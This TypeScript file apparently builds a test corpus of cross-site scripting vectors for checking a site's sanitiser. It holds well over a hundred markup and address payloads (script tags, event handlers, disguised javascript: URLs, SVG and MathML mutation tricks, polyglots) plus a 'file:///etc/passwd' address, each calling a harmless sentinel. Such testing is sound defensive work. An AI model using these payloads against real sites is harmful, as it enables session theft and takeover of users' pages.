/*
 * Hostile content: script-injection vectors written from public knowledge of how markup, addresses and
 * sanitisers go wrong. Each vector, if it ever ran, calls the sentinel with its own number:
 *
 *   $RUN  __xss(n)                      the page's sentinel, in the page itself or a same-origin frame
 *   $TOP  top.postMessage(n,'*')        from an opaque origin (data: documents), which cannot call it
 *   $ENC  __xss(n) as character references ($HEX: hexadecimal ones)
 *   $B64  a data: document that runs $TOP, base64-encoded
 *   $PIC  a real picture on the demo site, so that load handlers fire
 *
 * `address` vectors are also used where a site field holds a picture or web address.
 */

export interface Vector {
  /** The vector's number: the value it hands the sentinel. */
  n: number;
  /**
   * Tells which list the vector came from: `markup` for a piece of HTML or text to be put where
   * content is rendered, `address` for a value that stands alone as a link or picture address.
   * Both kinds share one run of numbers, so a number that reaches the sentinel is enough to find
   * the vector, whatever its kind.
   */
  kind: 'markup' | 'address';
  /**
   * The vector with its placeholders replaced, ready to be put into a field as it is. Not every
   * text contains a sentinel call: some would instead load something from elsewhere.invalid, send
   * the page there, or hide its content. For those a silent sentinel proves nothing, and the page
   * itself or its requests have to be looked at.
   */
  text: string;
}

const MARKUP: string[] = [
  // Script elements.
  '<script>$RUN</script>',
  '<SCRIPT>$RUN</SCRIPT>',
  '<ScRiPt>$RUN</sCrIpT>',
  '<script type="module">$RUN</script>',
  '<script src="data:text/javascript,$RUN"></script>',
  '<script/xss>$RUN</script>',
  '<script\n>$RUN</script\n>',
  '<scr<script>ipt>$RUN</scr</script>ipt>',
  '<<script>script>$RUN<</script>/script>',
  '</title><script>$RUN</script>',
  '"><script>$RUN</script>',
  "'><script>$RUN</script>",
  '</textarea><script>$RUN</script>',
  '</style><script>$RUN</script>',
  '<!--><script>$RUN</script>-->',
  '<script>/*</script><img src=x onerror=$RUN>*/</script>',
  // Event-handler attributes.
  '<img src=x onerror=$RUN>',
  '<img src="x" onerror="$RUN">',
  '<IMG SRC=x OnErRoR=$RUN>',
  '<img/src=x/onerror=$RUN>',
  '<img src=x onerror="$ENC">',
  '<img src=x onerror="$HEX">',
  '<img src="$PIC" onload=$RUN>',
  '<img src=x onerror=window["__x"+"ss"]($N)>',
  '<img src=x onerror=eval(atob("$ATOB"))>',
  '<image src=x onerror=$RUN>',
  '<svg onload=$RUN>',
  '<svg/onload=$RUN>',
  '<body onload=$RUN>',
  '<body onpageshow=$RUN>',
  '<iframe onload=$RUN></iframe>',
  '<input autofocus onfocus=$RUN>',
  '<select autofocus onfocus=$RUN></select>',
  '<textarea autofocus onfocus=$RUN></textarea>',
  '<div tabindex=0 autofocus onfocusin=$RUN>focus</div>',
  '<details open ontoggle=$RUN><summary>x</summary></details>',
  '<video><source onerror=$RUN></video>',
  '<video src=x onerror=$RUN></video>',
  '<audio src=x onerror=$RUN></audio>',
  '<object data=x onerror=$RUN></object>',
  '<marquee onstart=$RUN>x</marquee>',
  '<div onmouseover=$RUN>hover</div>',
  '<a onmouseover=$RUN>hover</a>',
  '<div onclick=$RUN>tap</div>',
  '<p onpointerdown=$RUN>press</p>',
  '<span onpointerenter=$RUN>enter</span>',
  '<div style="position:fixed;inset:0;z-index:2147483647" onmousemove=$RUN></div>',
  '<link rel=stylesheet href=x onerror=$RUN>',
  '<style>@keyframes k{}</style><div style="animation-name:k" onanimationstart=$RUN></div>',
  '<div style="transition:color 1ms" ontransitionend=$RUN>x</div>',
  '<x onclick=$RUN>custom</x>',
  '<festival-card onmouseenter=$RUN>custom</festival-card>',
  '<img src=x onerror=$RUN//',
  '<img src=x onerror=$RUN ',
  '<img """><script>$RUN</script>">',
  '<img src=`x`onerror=$RUN>',
  '<div <img src=x onerror=$RUN>>',
  '<img src=x onerror\t=$RUN>',
  '<img src=x onerror\n=$RUN>',
  '<img src=x:$N onerror=eval("__xss("+src.slice(2)+")")>',
  '<img name=getElementById src=x onerror=$RUN>',
  '<form name=body><img src=x onerror=$RUN></form>',
  // Script, data: and vbscript: addresses, plain and disguised.
  '<a href="javascript:$RUN">link</a>',
  '<a href="JaVaScRiPt:$RUN">link</a>',
  '<a href="  javascript:$RUN">link</a>',
  '<a href="\u0001javascript:$RUN">link</a>',
  '<a href="jav\tascript:$RUN">link</a>',
  '<a href="jav&#x09;ascript:$RUN">link</a>',
  '<a href="java&NewLine;script:$RUN">link</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;$RUN">link</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;$RUN">link</a>',
  '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058$RUN">link</a>',
  '<a href="javascript&colon;$RUN">link</a>',
  '<a href="javascript:$ENC">link</a>',
  '<a href=javascript:$RUN target=_blank>link</a>',
  '<a href="vbscript:$RUN">link</a>',
  '<a href="data:text/html,<script>$TOP</script>">link</a>',
  '<a href="$B64">link</a>',
  '<a href="javascript://festival.example/%0A$RUN">link</a>',
  '<img src="javascript:$RUN">',
  '<img src="$B64">',
  '<img srcset="x 1x, javascript:$RUN 2x">',
  '<img lowsrc="javascript:$RUN">',
  '<video poster="javascript:$RUN"></video>',
  '<table background="javascript:$RUN"><tr><td>x</td></tr></table>',
  '<map name=m><area shape=rect coords=0,0,400,400 href="javascript:$RUN"></map><img src="$PIC" usemap=#m>',
  '<map name=n><area shape=rect coords=0,0,400,400 href="https://elsewhere.invalid/trap"></map><img src="$PIC" usemap=#n>',
  // Frames, objects and documents of their own.
  '<iframe src="javascript:$RUN"></iframe>',
  '<iframe src="data:text/html,<script>$TOP</script>"></iframe>',
  '<iframe srcdoc="<script>top.__xss($N)</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=top.__xss($N)&gt;"></iframe>',
  '<object data="javascript:$RUN"></object>',
  '<object data="data:text/html,<script>$TOP</script>"></object>',
  '<embed src="javascript:$RUN">',
  `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='$TOP'/>">`,
  '<frameset onload=$RUN><frame src="javascript:$RUN"></frameset>',
  // SVG and MathML.
  '<svg><script>$RUN</script></svg>',
  '<svg><script>$ENC</script></svg>',
  '<svg><script href="data:,$RUN"></script></svg>',
  '<svg><a xlink:href="javascript:$RUN"><text x=20 y=20>svg link</text></a></svg>',
  '<svg><a><animate attributeName=href values="javascript:$RUN"/><text x=20 y=20>svg</text></a></svg>',
  '<svg><animate onbegin=$RUN attributeName=x dur=1s></svg>',
  '<svg><set onbegin=$RUN attributeName=x to=1></svg>',
  '<svg><foreignObject><img src=x onerror=$RUN></foreignObject></svg>',
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='$TOP'/></svg>#x"/></svg>`,
  '<svg><style><img src=x onerror=$RUN></style></svg>',
  '<svg></p><style><a id="</style><img src=1 onerror=$RUN>">',
  '<math href="javascript:$RUN">math link</math>',
  '<math><maction actiontype=statusline xlink:href="javascript:$RUN">math</maction></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=$RUN>',
  '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=$RUN src=1>"></path></textarea></mtext></svg></mglyph></mi></math>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=$RUN>',
  // Mutation tricks: markup that reads safely once and differently when parsed again.
  '<noscript><p title="</noscript><img src=x onerror=$RUN>"></noscript>',
  '<template><img src=x onerror=$RUN></template>',
  '<template><script>$RUN</script></template>',
  '<template><style></template><img src=x onerror=$RUN></style>',
  '<noembed><img title="</noembed><img src=x onerror=$RUN>"></noembed>',
  '<noframes><img title="</noframes><img src=x onerror=$RUN>"></noframes>',
  '<iframe><img title="</iframe><img src=x onerror=$RUN>"></iframe>',
  '<textarea><img title="</textarea><img src=x onerror=$RUN>"></textarea>',
  '<title><img title="</title><img src=x onerror=$RUN>"></title>',
  '<xmp><img title="</xmp><img src=x onerror=$RUN>"></xmp>',
  '<plaintext><img src=x onerror=$RUN>',
  '<!--<img src="--><img src=x onerror=$RUN//">',
  '<![CDATA[><img src=x onerror=$RUN>]]>',
  '<? x="><img src=x onerror=$RUN>">',
  '<a title="--!><img src=x onerror=$RUN>">x</a>',
  '<p title="&lt;img src=x onerror=$RUN&gt;">escaped</p>',
  // Documents that change the page: refresh, base, forms.
  '<meta http-equiv="refresh" content="0;url=javascript:$RUN">',
  '<meta http-equiv="refresh" content="0;url=data:text/html,<script>$TOP</script>">',
  '<meta http-equiv="refresh" content="0;url=https://elsewhere.invalid/">',
  '<base href="javascript:$RUN//"><a href="/x">based</a>',
  '<base href="https://elsewhere.invalid/"><a href="x">based</a>',
  '<form action="javascript:$RUN"><input type=submit value=go></form>',
  '<form><button formaction="javascript:$RUN">go</button></form>',
  '<form><input type=image src=x onerror=$RUN></form>',
  '<form action="https://elsewhere.invalid/"><input name=q autofocus></form>',
  '<isindex type=image src=1 onerror=$RUN>',
  // Style sheets.
  "<style>@import 'javascript:$RUN';</style>",
  '<style>@import url(https://elsewhere.invalid/x.css);</style>',
  '<style>body{background:url("javascript:$RUN")}</style>',
  '<style>*{display:none}</style>',
  '<div style="background-image:url(javascript:$RUN)">x</div>',
  '<div style="width:expression($RUN)">x</div>',
  '<div style="behavior:url(#default#time2)" onbegin=$RUN>x</div>',
  // Inline styles as the browser reads them: escapes, image-set strings, comments inside names.
  '<div style="background-image:u\\72 l($SVG)">x</div>',
  '<div style="background-image:\\75rl($SVG)">x</div>',
  '<div style="background-image:url(&quot;d\\61ta:image/svg+xml,x&quot;)">x</div>',
  '<div style="background-image:image-set(\'$SVG\' 1x)">x</div>',
  '<div style="background-image:-webkit-image-set(url($SVG) 1x)">x</div>',
  '<div style="--p:\'$SVG\';background-image:image-set(var(--p) 1x)">x</div>',
  '<div style="list-style-image:url(//elsewhere.invalid/x.png)">x</div>',
  '<link rel=import href="data:text/html,<script>$TOP</script>">',
  '<link rel=stylesheet href="javascript:$RUN">',
  // Polyglots and template syntax.
  'jaVasCript:/*-/*`/*\\`/*\'/*"/**/(/* */oNcliCk=$RUN )//%0D%0A%0d%0a//</stYle/</titLe/</teXtarEa/</scRipt/--!>\\x3csVg/<sVg/oNloAd=$RUN//>\\x3e',
  '"><svg/onload=$RUN>"@x.y',
  '{{constructor.constructor("__xss($N)")()}}',
  '${__xss($N)}',
  '<div ng-app ng-csp><div ng-focus="x=$event;" id=f tabindex=0>{{$on.constructor("__xss($N)")()}}</div></div>',
  '<ion-button href="javascript:$RUN">ionic</ion-button>',
];

/**
 * These are whole field values, not markup. Some are script addresses disguised by case, leading
 * blanks or control characters; a URL parser drops leading spaces and any tabs or line breaks, so
 * the version split by a line break is still a script address. Those written with character
 * references become one only where the value is decoded as HTML. Those holding a quote or a
 * bracket matter where the value is pasted into markup unescaped. Several, such as about:blank and
 * the relative path, hold no sentinel call and test only which addresses are accepted.
 */
const ADDRESS: string[] = [
  'javascript:$RUN',
  'JAVASCRIPT:$RUN',
  ' javascript:$RUN',
  '\tjavascript:$RUN',
  'java\nscript:$RUN',
  'java\u0000script:$RUN',
  '\u0001javascript:$RUN',
  '&#106;avascript:$RUN',
  'javascript&colon;$RUN',
  'javascript://festival.example/%0A$RUN',
  'vbscript:$RUN',
  'data:text/html,<script>$TOP</script>',
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="$TOP"/>`,
  '$B64',
  'file:///etc/passwd',
  'about:blank',
  'blob:https://festival.example/0000',
  'chrome://settings',
  'view-source:https://elsewhere.invalid/',
  'intent://elsewhere.invalid/#Intent;scheme=https;end',
  'ftp://elsewhere.invalid/x.jpg',
  '//elsewhere.invalid/x.jpg',
  '/wp-content/uploads/relative.jpg',
  'https://elsewhere.invalid/x.jpg" onerror="$RUN',
  "https://elsewhere.invalid/x.jpg' onerror='$RUN",
  'https://elsewhere.invalid/"><script>$RUN</script>',
  'https://elsewhere.invalid/x.jpg?a=1&amp;b=<img src=x onerror=$RUN>',
  'http://elsewhere.invalid/%22%3E%3Cscript%3E$RUN%3C/script%3E',
];

/** A picture written into the address itself: it would show if a style let it through. */
const SVG_PICTURE = `data:image/svg+xml,%3Csvg%20xmlns=%22http://www.w3.org/2000/svg%22%20width=%2210%22%20height=%2210%22/%3E`;

/** The sentinel call as character references. */
const references = (text: string, hex: boolean) => [...text].map((c) => `&#${hex ? 'x' + c.charCodeAt(0).toString(16) : c.charCodeAt(0)};`).join('');

/**
 * Turns one template into its final text. No placeholder's name begins another's, so $N, replaced
 * last, cannot damage a longer one. The first event-handler entry stands at index 16, so it gets n
 * = 17 and its handler becomes __xss(17). That call has no spaces, quotes or angle brackets, which
 * lets templates use it in an unquoted attribute. $ATOB is the same call in base64, for a template
 * that decodes it with `atob`, and $SVG is a small picture address. `replaceAll` gives dollar
 * signs in a replacement a special meaning, so `picture` should hold none.
 */
function fill(template: string, n: number, picture: string): string {
  const run = `__xss(${n})`;
  const top = `top.postMessage(${n},'*')`;
  return template
    .replaceAll('$RUN', run)
    .replaceAll('$TOP', top)
    .replaceAll('$ENC', references(run, false))
    .replaceAll('$HEX', references(run, true))
    .replaceAll('$ATOB', Buffer.from(run).toString('base64'))
    .replaceAll('$B64', `data:text/html;base64,${Buffer.from(`<script>${top}</script>`).toString('base64')}`)
    .replaceAll('$PIC', picture)
    .replaceAll('$SVG', SVG_PICTURE)
    .replaceAll('$N', String(n));
}

/** The corpus with its numbers filled in; `picture` is a real picture address (for load handlers). */
export function corpus(picture: string): Vector[] {
  // Numbers run from 1 through the markup and straight on through the addresses: if MARKUP held
  // 150 entries, the first address would be 151. The number in `n` and the one passed to `fill`
  // must come from the same expression, or a sentinel call would point to the wrong vector. Since
  // no two vectors share a number, many can be placed on one page and the ones that ran can still
  // be told apart. The list is built anew on each call, so a caller may filter or change its copy
  // without affecting others.
  return [
    ...MARKUP.map((t, i) => ({ n: i + 1, kind: 'markup' as const, text: fill(t, i + 1, picture) })),
    ...ADDRESS.map((t, i) => ({ n: MARKUP.length + i + 1, kind: 'address' as const, text: fill(t, MARKUP.length + i + 1, picture) })),
  ];
}
